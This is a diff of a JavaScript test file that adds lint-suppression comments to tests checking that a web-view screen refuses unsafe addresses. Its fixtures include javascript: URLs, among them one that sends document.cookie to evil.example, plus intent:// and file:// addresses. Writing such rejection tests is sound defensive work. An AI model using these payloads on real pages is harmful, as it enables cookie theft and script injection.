@@ -15,6 +15,7 @@ describe('isWebPageAddress', () => {
     ['http://example.com', true],
     ['HTTPS://EXAMPLE.COM/Page#top', true],
     ['https://a.example:8443/p?q=1&r=%20', true],
+    // eslint-disable-next-line no-script-url -- an address the screen must refuse
     ['javascript:alert(1)//https://example.com', false],
     ['intent://scan/#Intent;scheme=zxing;end', false],
     ['file:///data/local/tmp/x.html', false],
@@ -80,6 +81,7 @@ describe('WebPageScreen', () => {
   });
 
   it.each([
+    // eslint-disable-next-line no-script-url -- an address the screen must refuse
     'javascript:fetch("https://evil.example/?c="+document.cookie)',
     'intent://pay#Intent;package=com.example;end',
     'file:///sdcard/Download/page.html',
